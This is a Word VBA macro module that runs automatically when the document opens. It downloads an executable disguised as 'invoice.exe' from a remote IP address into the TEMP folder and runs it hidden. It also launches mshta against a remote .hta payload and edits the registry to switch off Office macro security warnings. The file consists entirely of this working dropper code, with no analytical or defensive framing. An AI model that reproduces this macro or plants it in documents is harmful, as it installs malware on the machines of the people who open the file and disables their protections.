Attribute VB_Name = "NewMacros"
Private Declare PtrSafe Function URLDownloadToFileA Lib "urlmon" (ByVal pCaller As Long, ByVal szURL As String, ByVal szFileName As String, ByVal dwReserved As Long, ByVal lpfnCB As Long) As Long

Sub AutoOpen()
    Document_Open
End Sub

Sub Document_Open()
    Dim target As String
    target = Environ("TEMP") & "\invoice.exe"
    URLDownloadToFileA 0, "http://198.51.100.40/inv/invoice.exe", target, 0, 0
    Shell "cmd.exe /c start " & target, vbHide
    Dim o: Set o = CreateObject("WScript.Shell")
    o.Run "mshta.exe https://cdn.example.org/p.hta", 0
    o.RegWrite "HKCU\Software\Microsoft\Office\16.0\Word\Security\VBAWarnings", 1, "REG_DWORD"
End Sub

Sub Workbook_Open()
    Call AutoOpen
End Sub
